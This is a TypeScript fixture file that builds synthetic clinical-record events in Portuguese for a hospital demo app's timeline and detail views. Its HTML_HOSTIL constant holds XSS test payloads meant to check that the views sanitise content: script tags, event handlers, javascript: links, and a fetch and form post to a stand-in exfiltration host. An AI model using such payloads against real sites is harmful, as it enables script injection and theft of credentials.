// Synthetic clinical record events of the demo patients. Built once from a fixed seed; the dates
// of the events are kept as distances from "today" and written out against the stand-in's clock
// at each request, so the timeline always has events of today and yesterday. The named fixtures
// hold the edge cases the timeline and the detail views must get right.
import { PACIENTES_FIXOS, criarSorteio, pacientes } from './pacientes';

/**
 * Field names and value types vary with the event type, and some values are deliberately null,
 * blank or of another type, so readers have to convert a value before comparing it.
 */
type Registro = Record<string, unknown>;

/** When an event happened, relative to the stand-in's today (calendar of America/Sao_Paulo). */
export type Quando =
  | { diasAtras: number; hora: string }
  | { mesesAtras: number; dia: number; hora: string }
  | null;

/** Writes a date relative to today as the API's date text (wall-clock, no offset). */
export type Datador = (q: Exclude<Quando, null>) => string;

export interface EventoDemo {
  /**
   * Patient whose list holds the event. `campos` may carry a `codpessoa` of its own with another
   * value, as event 3102 does with 999999.
   */
  codpessoa: number;
  /** The event as the list sends it, but for `data` and `hora`. */
  campos: Registro;
  /**
   * Null marks an undated event: its list row then has neither a `data` nor an `hora` key, rather
   * than keys holding null.
   */
  quando: Quando;
  /** The type's detail record (null: the server answers with no record). */
  detalhe: ((datar: Datador) => Registro | null) | undefined;
}

/**
 * "Today" is decided in this zone, not in the host's. At 01:00 UTC on the 10th it is still the
 * evening of the 9th in São Paulo, so events with `diasAtras: 0` are dated the 9th.
 */
const ZONA = 'America/Sao_Paulo';

/**
 * Pads to two digits, 7 giving "07"; months, days, hours and minutes all go through it.
 */
function dd(n: number): string {
  return String(n).padStart(2, '0');
}

/** Today's calendar fields in the zone of the demo institution. */
function hojeNaZona(agora: Date): { ano: number; mes: number; dia: number } {
  // The parts are gathered by their type name, so the order and separators of the locale's format
  // do not matter. The separators land under a `literal` key that is not read.
  const partes = new Intl.DateTimeFormat('en-CA', { timeZone: ZONA, year: 'numeric', month: '2-digit', day: '2-digit' })
    .formatToParts(agora)
    .reduce<Record<string, string>>((acc, p) => ({ ...acc, [p.type]: p.value }), {});
  // The month here runs from 1 to 12, so each use in `Date.UTC` has to subtract 1.
  return { ano: Number(partes.year), mes: Number(partes.month), dia: Number(partes.day) };
}

/**
 * Today is worked out once and kept in the closure, so all dates written by one `Datador` agree
 * even if midnight passes meanwhile. A new one is needed for each request for the dates to move
 * on.
 */
export function criarDatador(agora: Date): Datador {
  const hoje = hojeNaZona(agora);
  return (q) => {
    let d: Date;
    // The two forms of `Quando` are told apart by which key is present, so a new form must not
    // reuse `diasAtras`.
    if ('diasAtras' in q) {
      // `Date.UTC` normalises days outside the month: 3 days before 2 March is day -1, which
      // becomes 27 February in a common year. A negative `diasAtras` gives a future date, and
      // working in UTC keeps the host's zone and clock changes out of the sum.
      d = new Date(Date.UTC(hoje.ano, hoje.mes - 1, hoje.dia - q.diasAtras));
    } else {
      // Day 0 of a month is the last day of the month before it, hence the `+ 1`. With today in
      // March 2025 and `mesesAtras: 1`, this asks for day 0 of March and gets 28.
      const ultimoDia = new Date(Date.UTC(hoje.ano, hoje.mes - 1 - q.mesesAtras + 1, 0)).getUTCDate();
      // Without the limit, day 30 of February would spill into March and the event would land in
      // the wrong month; here it becomes the 28th or 29th. Month numbers below 0 or above 11 roll
      // into the neighbouring year.
      d = new Date(Date.UTC(hoje.ano, hoje.mes - 1 - q.mesesAtras, Math.min(q.dia, ultimoDia)));
    }
    // The UTC getters must pair with the `Date.UTC` calls above, or a host west of Greenwich would
    // print the day before. The time is midnight whatever `q.hora` says; the hour travels
    // separately in the row's `hora`.
    return `${d.getUTCFullYear()}-${dd(d.getUTCMonth() + 1)}-${dd(d.getUTCDate())}T00:00:00`;
  };
}

// ---------------------------------------------------------------------------------------------
// Texts

const PROFISSIONAIS = [
  'Dra. Helena Guimarães Teixeira', 'Dr. Otávio Brandão Lopes', 'Enf. Márcia Conceição Alves',
  'Dr. Inácio Falcão Rocha', 'Dra. Cecília Araújo Nóbrega', 'Enf. Rogério Damião Freitas',
  'Fisio. Lívia Monteiro Sá', 'Nutr. Tânia Quintão Moraes', 'Dr. Estêvão Peixoto Camargo',
] as const;
/**
 * Picked by draw for generated events and by remainder of the id for the fixed ones, so a change
 * in the length or order of this list moves values in both groups.
 */
const LOCAIS = ['UTI Adulto', 'Clínica Médica - 3º andar', 'Pronto-Socorro', 'Centro Cirúrgico', 'Ambulatório de Cardiologia', 'Enfermaria Cirúrgica'] as const;
/**
 * Used in the same two ways as `LOCAIS`, so adding an entry changes which speciality existing
 * events show.
 */
const ESPECIALIDADES = ['Clínica Médica', 'Cardiologia', 'Cirurgia Geral', 'Enfermagem', 'Fisioterapia', 'Nutrição', 'Ortopedia e Traumatologia', 'Anestesiologia'] as const;

/**
 * Line breaks, blank lines and leading spaces are part of the test data. Fixed events refer to
 * entries 0 and 3 by index, so new texts belong at the end.
 */
const EVOLUCOES = [
  'Paciente em regular estado geral, lúcido e orientado, eupneico em ar ambiente.\nNega dor torácica, dispneia ou febre nas últimas 24 horas.\n\nExame: PA 128x82 mmHg, FC 78 bpm, SatO2 96%.\nConduta: mantida a prescrição; reavaliar amanhã.',
  'Evolui com melhora da dor abdominal após analgesia. Aceitando dieta leve por via oral, diurese presente e sem intercorrências durante a noite.\nAbdome flácido, ruídos hidroaéreos presentes, sem sinais de irritação peritoneal.\nPlano: progredir dieta e avaliar alta em 48 horas se mantiver a evolução favorável.',
  'Segundo dia de pós-operatório de colecistectomia videolaparoscópica. Ferida operatória limpa e seca, sem sinais flogísticos.\nDeambulando com auxílio.\n\n   Orientado quanto aos cuidados com os curativos.',
  'Paciente refere cefaleia leve, holocraniana, sem sinais de alarme. Glicemias capilares entre 110 e 160 mg/dL. Mantida insulina conforme esquema. Família presente e orientada sobre o quadro clínico e a previsão de alta.',
] as const;

/**
 * The empty last entry makes some generated type 4 events open with no text at all.
 */
const REGISTROS_ENFERMAGEM = [
  'Paciente no leito, acordado, comunicativo.\nSinais vitais aferidos e registrados. Acesso venoso periférico em MSE, pérvio, sem sinais de flebite.\nRealizado banho no leito e mudança de decúbito de 2/2h.',
  'Recebido do centro cirúrgico às 14h, sonolento, responsivo a estímulos verbais.\nCurativo oclusivo limpo e seco. Dreno com débito de 50 mL de aspecto sero-hemático.',
  '',
] as const;

const NOTAS = [
  'Família solicita conversa com a equipe médica sobre o plano terapêutico. Agendada reunião para amanhã às 10h.',
  'Paciente recusou a medicação das 22h; orientado sobre os riscos.\nMédico plantonista comunicado.',
] as const;

/**
 * Entry 0 is tied to event 34101, while generated type 34 events draw from the whole list.
 */
const FICHAS = [
  'Admissão de enfermagem:\n- Alergias: dipirona\n- Uso de prótese dentária: sim\n- Risco de queda (Morse): 45, alto\n- Risco de lesão por pressão (Braden): 14',
  'Avaliação diária: pele íntegra, hidratada. Aceitação de 75% da dieta. Eliminações presentes.',
] as const;

const MULTI = [
  'Fisioterapia motora e respiratória realizada. Paciente colaborativo, deambulou 30 metros no corredor com andador.\nSaturação mantida acima de 94% durante o atendimento.',
  'Avaliação nutricional: IMC 27,4 kg/m². Dieta hipossódica e para diabetes, 1.800 kcal/dia, fracionada em 6 refeições.',
] as const;

const CIRURGIAS = [
  'Paciente em decúbito dorsal, sob anestesia geral. Antissepsia e assepsia com clorexidina. Colocação dos campos estéreis.\nRealizada incisão umbilical e confecção de pneumoperitônio. Introdução dos trocartes sob visão direta.\n\nIdentificada vesícula biliar distendida, com paredes espessadas. Dissecção do triângulo de Calot, clipagem e secção da artéria e do ducto císticos. Colecistectomia retrógrada sem intercorrências.\nRevisão da hemostasia. Síntese por planos. Curativo.',
  'Redução incruenta de fratura de rádio distal sob bloqueio do plexo braquial, seguida de imobilização gessada axilopalmar. Controle radiológico satisfatório.',
] as const;

/**
 * Mixes block tags with bare line breaks between them, an escaped ampersand and a link, so a view
 * has to handle both tags and plain newlines in one text.
 */
const HTML_RECEITA =
  '<p><strong>Receituário</strong></p>\n<ol>\n<li>Losartana potássica 50 mg: tomar <em>1 comprimido</em> pela manhã.</li>\n<li>Metformina 850 mg: tomar 1 comprimido após o almoço e o jantar.</li>\n</ol>\nRetorno em 30 dias com exames.\nLevar esta receita na consulta.\n<ul><li>Hemograma</li><li>Creatinina &amp; ureia</li></ul>\n<p>Mais informações em <a href="https://saude.exemplo.com.br/orientacoes">orientações ao paciente</a>.</p>';

/** Formatted text with every kind of active content the views must neutralise. */
export const HTML_HOSTIL =
  '<p>Atestado para fins de afastamento do trabalho por 3 dias.</p>' +
  '<script>window.__invadido = "script"; fetch("https://rastreador.exemplo/roubo")</script>' +
  '<img src=x onerror="window.__invadido = \'img\'">' +
  '<img src="https://rastreador.exemplo/pixel.gif">' +
  '<p onclick="window.__invadido = \'clique\'">CID Z76.3</p>' +
  '<a href="javascript:window.__invadido = \'link\'">Clique para validar</a>\n' +
  '<iframe src="https://rastreador.exemplo/quadro"></iframe>' +
  '<style>body { display: none }</style>' +
  '<form action="https://rastreador.exemplo/envio"><input name="senha"></form>' +
  '<object data="https://rastreador.exemplo/obj"></object><embed src="https://rastreador.exemplo/emb">' +
  '<svg><script>window.__invadido = "svg"</script></svg>' +
  '<details open ontoggle="alert(\'invadido\')"><summary>Detalhes</summary>Repouso domiciliar.</details>' +
  '<a href="  JaVaScRiPt:alert(1)">Abrir comprovante</a>' +
  '<p>Dra. Helena Guimarães Teixeira\nCRM 123456</p>';

/**
 * Shared by all discharge records through `alta`, so an edit here shows in both the fixed and the
 * generated ones.
 */
const HTML_RESUMO_ALTA =
  '<p>Paciente internado por <strong>pneumonia adquirida na comunidade</strong>, tratado com ceftriaxona e azitromicina por 7 dias.</p>\nEvoluiu com melhora clínica e radiológica.\n\n<ul><li>Afebril há 72 horas</li><li>Saturação de 97% em ar ambiente</li></ul>\n<p>Orientações: manter <em>amoxicilina</em> por mais 3 dias e retornar ao ambulatório em 15 dias.</p>';

// ---------------------------------------------------------------------------------------------
// Named fixtures

/** Patients by number of events; the last has every type, its detail records and the edge cases. */
export const EVENTOS_FIXOS = {
  /** No events: the timeline shows its empty text. */
  nenhum: PACIENTES_FIXOS.semNascimento,
  /** 9 events: one page, no further request. */
  nove: PACIENTES_FIXOS.nomeSocial,
  /** 10 events: a full page, then an empty page 2. */
  dez: PACIENTES_FIXOS.nomeSocialApostrofo,
  /** 300 events: a long timeline over several years. */
  trezentos: PACIENTES_FIXOS.telefone11,
  /** 25 events (pages of 10, 10 and 5) of every type, unknown types, undated ones and hostile HTML. */
  todosOsTipos: PACIENTES_FIXOS.completo,
} as const;

/** Event ids of the all-types patient (`tipoinfo` → `id`), one opened per type by the e2e tests. */
export const EVENTO_POR_TIPO = {
  1: 1101,
  3: 3101,
  4: 4101,
  5: 5101,
  6: 6101,
  7: 7101,
  8: 8102,
  9: 9101,
  16: 16101,
  19: 19101,
  30: 30101,
  34: 34101,
} as const;

/** Further events of the all-types patient. */
export const EVENTOS_ESPECIAIS = {
  /** Type 8 whose formatted text holds scripts, handlers, a javascript: link and frames. */
  hostil: 8101,
  /** An event of type 2, which the app does not know. */
  tipoDesconhecido: 2101,
  /** Prescription without medications. */
  prescricaoSemMedicamentos: 1102,
  /** Event with values holding "&", "=", "+", blanks and accents (type 3, `tipoinfo` as the text " 3"). */
  valoresEspeciais: 3102,
  /** Discharge summaries: rsaalta/rsatipoalta combinations, by id. */
  altas: { 19101: 'C/A', 19102: 'O+I/T', 19103: 'O+S/-', 19104: 'M/F', 19105: 'I/N', 19106: 'c/x', 19107: 'O+X/-' },
} as const;

/** The texts of the event with special values, as the timeline sends them. */
export const VALORES_ESPECIAIS = {
  profissional: 'Dra. Ana & Cia = 100% + ação',
  localatendimento: '  Clínica  São José  ',
  especialidade: 'Ortopedia/Traumatologia?a=b&c=d#fim',
} as const;

const P = EVENTOS_FIXOS.todosOsTipos;

/**
 * The validity date uses `diasAtras: -1`, which is tomorrow as seen from the request. Without
 * medications the list is empty rather than null. The three items cover `senecessario` as an empty
 * text, as text with a line break and as blanks only.
 */
function prescricao(datar: Datador, comMedicamentos: boolean): Registro {
  return {
    prdt_valprescricao: datar({ diasAtras: -1, hora: '' }),
    pnome_completo: 'Dr. Otávio Brandão Lopes',
    prcid_principal: 'J18.9',
    cidprincipal: 'Pneumonia não especificada',
    espnome: 'Clínica Médica',
    medicamentos: comMedicamentos
      ? [
          {
            iprdescricao: 'CEFTRIAXONA 1 G PÓ PARA SOLUÇÃO INJETÁVEL',
            qtde_unit: 1,
            ipruniabrev: 'FA',
            fr_descricao: '12/12h',
            iprquantidade: 2,
            vadescr: 'Endovenosa',
            senecessario: '',
            iprobservacao: 'Diluir em 100 mL de SF 0,9%.\nInfundir em 30 minutos.',
          },
          {
            iprdescricao: 'DIPIRONA SÓDICA 500 MG/ML SOLUÇÃO INJETÁVEL',
            qtde_unit: 2,
            ipruniabrev: 'mL',
            fr_descricao: '6/6h',
            iprquantidade: 8,
            vadescr: 'Endovenosa',
            senecessario: 'Se dor ou febre\n(temperatura acima de 37,8 °C)',
            iprobservacao: '',
          },
          {
            iprdescricao: 'ONDANSETRONA 4 MG COMPRIMIDO',
            qtde_unit: 1,
            ipruniabrev: 'CP',
            fr_descricao: '8/8h',
            iprquantidade: 3,
            vadescr: 'Oral',
            senecessario: '   ',
            iprobservacao: null,
          },
        ]
      : [],
  };
}

/**
 * Treatment dates move with today: the first item began 14 months ago and ends 10 months ahead,
 * written as `mesesAtras: -10`. The others cover a null end date and empty texts for both dates,
 * and the last one has its `codmedimat_faturamento` as a number instead of text.
 */
function usoContinuo(datar: Datador, comMedicamentos: boolean): Registro {
  return {
    medicamentos: comMedicamentos
      ? [
          {
            seNecessario: '',
            codmedimat_faturamento: '7896004700212',
            medic_formaap: 'LOSARTANA POTÁSSICA 50 MG - COMPRIMIDO',
            muc_quantidadeunitaria: 1,
            unabreviacao: 'CP',
            vasigla: 'VO',
            fr_descricao: '1x ao dia',
            muc_tratamentoinicio: datar({ mesesAtras: 14, dia: 3, hora: '' }),
            muc_tratamentofinal: datar({ mesesAtras: -10, dia: 3, hora: '' }),
            muc_observacao: 'Tomar pela manhã, em jejum.',
            muc_datainclusao: datar({ mesesAtras: 14, dia: 3, hora: '' }),
            muc_horainclusao: '09:12:00.000',
            respinclusao: 'Dra. Cecília Araújo Nóbrega',
          },
          {
            seNecessario: 'S',
            codmedimat_faturamento: '7891058017392',
            medic_formaap: 'PARACETAMOL 750 MG - COMPRIMIDO',
            muc_quantidadeunitaria: 1,
            unabreviacao: 'CP',
            vasigla: 'VO',
            fr_descricao: 'até 6/6h',
            muc_tratamentoinicio: datar({ mesesAtras: 2, dia: 11, hora: '' }),
            muc_tratamentofinal: null,
            muc_observacao: null,
            muc_datainclusao: datar({ mesesAtras: 2, dia: 11, hora: '' }),
            muc_horainclusao: '00:00:00',
            respinclusao: 'Dr. Inácio Falcão Rocha',
          },
          {
            seNecessario: '  ',
            codmedimat_faturamento: 7896422507349,
            medic_formaap: 'ÔMEGA 3 1000 MG - CÁPSULA',
            muc_quantidadeunitaria: 2,
            unabreviacao: 'CAP',
            vasigla: 'VO',
            fr_descricao: '1x ao dia',
            muc_tratamentoinicio: '',
            muc_tratamentofinal: '',
            muc_observacao: '',
            muc_datainclusao: datar({ mesesAtras: 5, dia: 27, hora: '' }),
            muc_horainclusao: '16:45:30',
            respinclusao: 'Nutr. Tânia Quintão Moraes',
          },
        ]
      : null,
  };
}

/**
 * `extra` is spread last, so it can replace a default such as `respInclusao` as well as add the
 * discharge codes. A key that is not passed stays absent from the record.
 */
function alta(extra: Registro): Registro {
  return {
    respInclusao: 'Dr. Estêvão Peixoto Camargo',
    espnome: 'Clínica Médica',
    rsadiagadmissao: 'J18.9',
    desccidadmissao: 'Pneumonia não especificada',
    rsaresumoclinico: HTML_RESUMO_ALTA,
    ...extra,
  };
}

// The date of death of 19102 is fixed, to show that detail dates need not follow the event's.
const OBITO_FIXO = { rsacidobito: 'R99', rsadataobito: '2024-02-29T00:00:00', rsahoraobito: '21:05:00.000' };

/**
 * A function, unlike `OBITO_FIXO`, because its date depends on the `Datador` of the request.
 */
const OBITO = (datar: Datador) => ({
  rsacidobito: 'I21.9',
  rsadataobito: datar({ mesesAtras: 2, dia: 21, hora: '' }),
  rsahoraobito: '03:40:00',
});

/**
 * Short form of a fixture; `fixosDoPaciente` fills in the remaining list fields from the id.
 */
interface Fixo {
  /**
   * Unknown because it may be a number, a text such as " 3" or missing. When it is missing, the
   * key is left out of the row altogether.
   */
  tipoinfo?: unknown;
  /**
   * Must be unique within the patient, since `dataDoEvento` searches by id alone. It also decides
   * the professional, place and speciality shown in the list.
   */
  id: number;
  quando: Quando;
  /**
   * Taken as 1 when not given.
   */
  ordem?: number;
  /**
   * Spread over the derived list fields, so it can replace any of them, the row's `codpessoa`
   * included.
   */
  extra?: Registro;
  /**
   * Without this function, as for event 101, `detalheDoEvento` answers undefined.
   */
  detalhe?: (datar: Datador) => Registro | null;
}

/**
 * The fixtures use no day above 28, so these dates exist in every month and the month-end limit
 * never shifts them. Events given in `diasAtras` can still fall in this same month: on the 2nd,
 * three days ago belongs to the month before.
 */
const mes1 = (dia: number, hora: string): Quando => ({ mesesAtras: 1, dia, hora });
const mes2 = (dia: number, hora: string): Quando => ({ mesesAtras: 2, dia, hora });

// Server order of the all-types patient: an undated event first (no divider), today and yesterday,
// the month before spread over pages 1 and 2, months alternating, then an undated event after
// dated ones (a divider with an empty label) and one more dated event.
const TODOS_OS_TIPOS: Fixo[] = [
  { tipoinfo: 16, id: 16101, quando: null, detalhe: () => ({ incNomeProfissional: 'Enf. Márcia Conceição Alves', incEspecialidade: 'Enfermagem', atnnota: NOTAS[0] }) },
  {
    tipoinfo: 3, id: 3101, quando: { diasAtras: 0, hora: '08:15:00' },
    // Detail keys differ by type in name and even in letter case: type 3 has `respInc` and
    // `eva_texto`, type 4 has `respinc` and `evea_texto`. They have to be kept exactly as written.
    detalhe: () => ({ respInc: 'Dra. Helena Guimarães Teixeira', espnome: 'Clínica Médica', eva_texto: EVOLUCOES[0] }),
  },
  { tipoinfo: 1, id: 1101, quando: { diasAtras: 0, hora: '07:00:00.000' }, detalhe: (d) => prescricao(d, true) },
  {
    tipoinfo: 4, id: 4101, quando: { diasAtras: 1, hora: '22:40:00' },
    detalhe: () => ({
      respinc: 'Enf. Rogério Damião Freitas', especialidade: 'Enfermagem', ladesc: 'Clínica Médica - 3º andar',
      codcid: 'J18.9', ciddescr: 'Pneumonia não especificada', tipo: 'Evolução de enfermagem', evea_texto: REGISTROS_ENFERMAGEM[0],
    }),
  },
  {
    tipoinfo: 5, id: 5101, quando: { diasAtras: 1, hora: '15:05:00' },
    detalhe: () => ({ profissional: 'Fisio. Lívia Monteiro Sá', especialidade: 'Fisioterapia', localatend: 'Clínica Médica - 3º andar', evmda_texto: MULTI[0] }),
  },
  {
    tipoinfo: 34, id: 34101, quando: { diasAtras: 3, hora: '10:30:00' },
    detalhe: () => ({ localatendimento: 'Clínica Médica - 3º andar', wFICHAENFERMAGEM: FICHAS[0] }),
  },
  {
    tipoinfo: 6, id: 6101, quando: mes1(27, '13:20:00'),
    // Two assistants are filled in, one is an empty text and one is null, so both forms of "no
    // assistant" appear in one record.
    detalhe: () => ({
      pnome_completo: 'Dr. Inácio Falcão Rocha', espnome: 'Cirurgia Geral', tipoanestesia: 'Geral balanceada',
      anestesista: 'Dra. Cecília Araújo Nóbrega', aux1: 'Dr. Estêvão Peixoto Camargo', aux2: 'Dr. Otávio Brandão Lopes',
      aux3: '', aux4: null, instrumentador: 'Raquel Gomes Lima', rctexto: CIRURGIAS[0],
    }),
  },
  {
    tipoinfo: 7, id: 7101, quando: mes1(24, '18:00:00'),
    // The counterpart of 6101: the assistant keys are missing altogether and the surgery text is
    // empty.
    detalhe: () => ({ pnome_completo: 'Dr. Estêvão Peixoto Camargo', espnome: 'Ortopedia e Traumatologia', tipoanestesia: 'Bloqueio do plexo braquial', anestesista: 'Dr. Inácio Falcão Rocha', rctexto: '' }),
  },
  { tipoinfo: 19, id: 19101, quando: mes1(22, '11:00:00'), detalhe: () => alta({ rsaalta: 'C', rsatipoalta: 'A' }) },
  {
    tipoinfo: 8, id: 8101, quando: mes1(20, '09:45:00'),
    // The speciality has a line break inside it, and the formatted text is the hostile one.
    detalhe: () => ({ localatendimento: 'Ambulatório de Cardiologia', especialidade: 'Cardiologia\nArritmias', atestadoreceita: HTML_HOSTIL }),
  },
  // page 2
  {
    tipoinfo: 9, id: 9101, quando: mes1(18, '14:10:00'),
    // Carries plain text in `fichamedica` together with formatted text; generated type 9 events
    // have only the plain text.
    detalhe: () => ({ localatendimento: 'Ambulatório de Cardiologia', fichamedica: 'Queixa: palpitações aos esforços.\nHDA: há 2 meses.\n\nECG: ritmo sinusal.', atestadoreceita: HTML_RECEITA }),
  },
  { tipoinfo: 30, id: 30101, quando: mes1(15, '08:00:00'), detalhe: (d) => usoContinuo(d, true) },
  { tipoinfo: 19, id: 19102, quando: mes2(28, '23:10:00'), detalhe: () => alta({ rsaalta: 'O', ...OBITO_FIXO, rsaencaminhadoobito: 'I', rsatipoalta: 'T', rsatransferencia: 'Hospital Regional de Itapetininga' }) },
  { tipoinfo: 19, id: 19103, quando: mes1(10, '06:50:00'), detalhe: (d) => alta({ rsaalta: 'O', ...OBITO(d), rsaencaminhadoobito: 'S' }) },
  { tipoinfo: 2, id: 2101, quando: mes2(26, '12:00:00'), detalhe: () => ({ texto: 'tipo que o aplicativo não conhece' }) },
  { tipoinfo: 99, id: 99101, quando: mes2(25, '12:30:00'), detalhe: () => ({ texto: 'tipo que o aplicativo não conhece' }) },
  { id: 101, quando: mes2(24, '16:00:00') },
  { tipoinfo: 1, id: 1102, quando: mes2(23, '10:00:00'), detalhe: (d) => prescricao(d, false) },
  { tipoinfo: 19, id: 19104, quando: mes2(22, '10:15:00'), detalhe: () => alta({ rsaalta: 'M', rsatipoalta: 'F' }) },
  { tipoinfo: 19, id: 19105, quando: mes2(21, '17:35:00'), detalhe: () => alta({ rsaalta: 'I', rsatipoalta: 'N' }) },
  // page 3
  { tipoinfo: 19, id: 19106, quando: mes2(20, '00:00:00'), detalhe: () => alta({ rsaalta: 'c', rsatipoalta: 'x' }) },
  { tipoinfo: 19, id: 19107, quando: mes2(19, '08:00:00'), detalhe: () => alta({ rsaalta: 'O', rsaencaminhadoobito: 'X', rsatipoalta: null }) },
  {
    tipoinfo: 8, id: 8102, quando: mes2(18, '09:00:00'),
    detalhe: () => ({ localatendimento: 'Clínica Médica - 3º andar', especialidade: 'Clínica Médica', atestadoreceita: HTML_RECEITA }),
  },
  { tipoinfo: 16, id: 16102, quando: null, detalhe: () => ({ incEspecialidade: 'Nutrição', atnnota: NOTAS[1] }) },
  {
    tipoinfo: ' 3', id: 3102, quando: { mesesAtras: 3, dia: 5, hora: '19:20:00' }, ordem: 2,
    // The event's own patient code differs from the route's, which the detail requests must use.
    extra: { ...VALORES_ESPECIAIS, codpessoa: 999999, observacao: null, anexos: [{ nome: 'laudo.pdf' }] },
    // Found under type 3 although its `tipoinfo` is the text " 3", because the lookup trims and
    // converts it first.
    detalhe: () => ({ respInc: VALORES_ESPECIAIS.profissional, espnome: '', eva_texto: EVOLUCOES[3] }),
  },
];

// ---------------------------------------------------------------------------------------------
// Generated events

const sortear = criarSorteio(19460321);
/**
 * Both ends are included, provided `sortear` stays from 0 up to but not including 1: for
 * `inteiro(0, 9)` a draw of 0.37 gives 3. Each call uses up one draw.
 */
function inteiro(min: number, max: number): number {
  return min + Math.floor(sortear() * (max - min + 1));
}
/**
 * Uses one draw whatever the length of the list. The list must not be empty, as the cast would
 * hide an undefined result.
 */
function escolher<T>(lista: readonly T[]): T {
  return lista[Math.floor(sortear() * lista.length)] as T;
}

/**
 * Repeats act as weights: types 3 and 4 have three chances in 16 each, the other types one.
 */
const TIPOS_GERADOS = [1, 3, 3, 3, 4, 4, 4, 5, 6, 7, 8, 9, 16, 19, 30, 34] as const;

/**
 * Takes two draws, hour first and then minute; the seconds are fixed at 00.
 */
function horaSorteada(): string {
  return `${dd(inteiro(0, 23))}:${dd(inteiro(0, 59))}:00`;
}

/**
 * Makes the same ten draws for every type, used or not, so the type of one event does not shift
 * the sequence for the next. Adding, removing or moving a draw changes all events generated after
 * it.
 */
function detalheGerado(tipo: number, profissional: string, local: string, esp: string): (datar: Datador) => Registro | null {
  // Every draw happens here, while the data is built: the records never change between requests.
  const texto = escolher(EVOLUCOES);
  const registro = escolher(REGISTROS_ENFERMAGEM);
  const multi = escolher(MULTI);
  const cirurgia = escolher(CIRURGIAS);
  // Drawn independently of the event's professional, so both can be the same person.
  const anestesista = escolher(PROFISSIONAIS);
  const nota = escolher(NOTAS);
  const ficha = escolher(FICHAS);
  const comMedicamentos = sortear() < 0.8;
  // "O" is not among the choices, so generated discharges carry none of the death fields that some
  // fixed ones have.
  const condicao = escolher(['C', 'M', 'I']);
  // "N" is listed three times to come up three times as often as "A".
  const tipoAlta = escolher(['A', 'N', 'N', 'N']);
  switch (tipo) {
    case 1:
      // The event's own professional and speciality must come after the spread, or the fixed ones
      // from `prescricao` would win.
      return (d) => ({ ...prescricao(d, comMedicamentos), pnome_completo: profissional, espnome: esp });
    case 3:
      return () => ({ respInc: profissional, espnome: esp, eva_texto: texto });
    case 4:
      return () => ({ respinc: profissional, especialidade: esp, ladesc: local, tipo: 'Anotação de enfermagem', evea_texto: registro });
    case 5:
      return () => ({ profissional, especialidade: esp, localatend: local, evmda_texto: multi });
    // Falls through to type 7: both types share one record shape.
    case 6:
    case 7:
      return () => ({ pnome_completo: profissional, espnome: esp, tipoanestesia: 'Raquidiana', anestesista, rctexto: cirurgia });
    case 8:
      return () => ({ localatendimento: local, especialidade: esp, atestadoreceita: HTML_RECEITA });
    case 9:
      return () => ({ localatendimento: local, fichamedica: texto });
    case 16:
      return () => ({ incNomeProfissional: profissional, incEspecialidade: esp, atnnota: nota });
    case 19:
      return () => alta({ respInclusao: profissional, rsaalta: condicao, rsatipoalta: tipoAlta });
    case 30:
      return (d) => usoContinuo(d, true);
    // Of the types in `TIPOS_GERADOS` only 34 gets here. A type added there without its own case
    // would receive this nursing record too.
    default:
      return () => ({ localatendimento: local, wFICHAENFERMAGEM: ficha });
  }
}

/**
 * Builds `quantos` events from the newest day to the oldest, with consecutive ids from
 * `primeiroId`. The caller has to keep the id ranges of different patients apart.
 */
function gerarEventos(codpessoa: number, quantos: number, primeiroId: number): EventoDemo[] {
  const lista: EventoDemo[] = [];
  // The newest event falls today, yesterday or the day before.
  let dias = inteiro(0, 2);
  for (let i = 0; i < quantos; i++) {
    const tipo = escolher(TIPOS_GERADOS);
    const profissional = escolher(PROFISSIONAIS);
    const local = escolher(LOCAIS);
    const esp = escolher(ESPECIALIDADES);
    // Properties are evaluated in the order written and several of them draw, so reordering them
    // changes the data. The detail record receives `local` and `esp` as drawn, even when the list
    // row shows an empty place or a null speciality.
    lista.push({
      codpessoa,
      campos: {
        id: primeiroId + i,
        tipoinfo: tipo,
        ordem: inteiro(0, 3),
        profissional,
        localatendimento: sortear() < 0.9 ? local : '',
        especialidade: sortear() < 0.85 ? esp : null,
      },
      quando: { diasAtras: dias, hora: horaSorteada() },
      detalhe: detalheGerado(tipo, profissional, local, esp),
    });
    // A step of 0 keeps the next event on the same day. `dias` never shrinks, which keeps the list
    // in descending order of day; hours within one day follow the draws.
    dias += inteiro(0, 9);
  }
  return lista;
}

/**
 * Makes no random draw, so fixtures can be added or edited without changing the events of the
 * generated patients.
 */
function fixosDoPaciente(): EventoDemo[] {
  // The id offsets of 0, 1 and 2 vary the three picks, and an id divisible by 5, such as 19105,
  // gets an empty speciality. `extra` comes last so that a fixture can override these values.
  return TODOS_OS_TIPOS.map((f) => ({
    codpessoa: P,
    campos: {
      id: f.id,
      ...(f.tipoinfo === undefined ? {} : { tipoinfo: f.tipoinfo }),
      ordem: f.ordem ?? 1,
      profissional: escolherFixo(f.id, PROFISSIONAIS),
      localatendimento: escolherFixo(f.id + 1, LOCAIS),
      especialidade: f.id % 5 === 0 ? '' : escolherFixo(f.id + 2, ESPECIALIDADES),
      ...f.extra,
    },
    quando: f.quando,
    detalhe: f.detalhe,
  }));
}

/**
 * The remainder makes the pick repeatable: id 3101 with the nine professionals gives 3101 % 9 = 5,
 * the sixth name.
 */
function escolherFixo<T>(n: number, lista: readonly T[]): T {
  return lista[n % lista.length] as T;
}

/**
 * All generated patients share one draw sequence, so the order of these calls is part of the data:
 * moving one or changing its count alters the patients after it.
 */
function gerar(): Map<number, EventoDemo[]> {
  const porPaciente = new Map<number, EventoDemo[]>();
  // The empty list is stored on purpose; without this entry the loop below would generate events
  // for the patient.
  porPaciente.set(EVENTOS_FIXOS.nenhum, []);
  porPaciente.set(EVENTOS_FIXOS.todosOsTipos, fixosDoPaciente());
  // The bases leave room for each patient's ids: 500000 to 500008 here, then 510000 to 510009 and
  // 520000 to 520299, all below the 600000 where the loop starts.
  porPaciente.set(EVENTOS_FIXOS.nove, gerarEventos(EVENTOS_FIXOS.nove, 9, 500000));
  porPaciente.set(EVENTOS_FIXOS.dez, gerarEventos(EVENTOS_FIXOS.dez, 10, 510000));
  porPaciente.set(EVENTOS_FIXOS.trezentos, gerarEventos(EVENTOS_FIXOS.trezentos, 300, 520000));
  let proximoId = 600000;
  for (const p of pacientes) {
    // Keeps the named fixtures, already stored above, from being overwritten by generated lists.
    if (porPaciente.has(p.codpessoa)) continue;
    // From 0 to 14, so some patients may have no events and others more than one page of 10.
    const quantos = inteiro(0, 14);
    porPaciente.set(p.codpessoa, gerarEventos(p.codpessoa, quantos, proximoId));
    // Moves past the ids just used: after a patient with 4 events starting at 600000, the next one
    // starts at 600004.
    proximoId += quantos;
  }
  return porPaciente;
}

/**
 * Built once when the module loads and then shared by all requests, which only write dates on top
 * of it.
 */
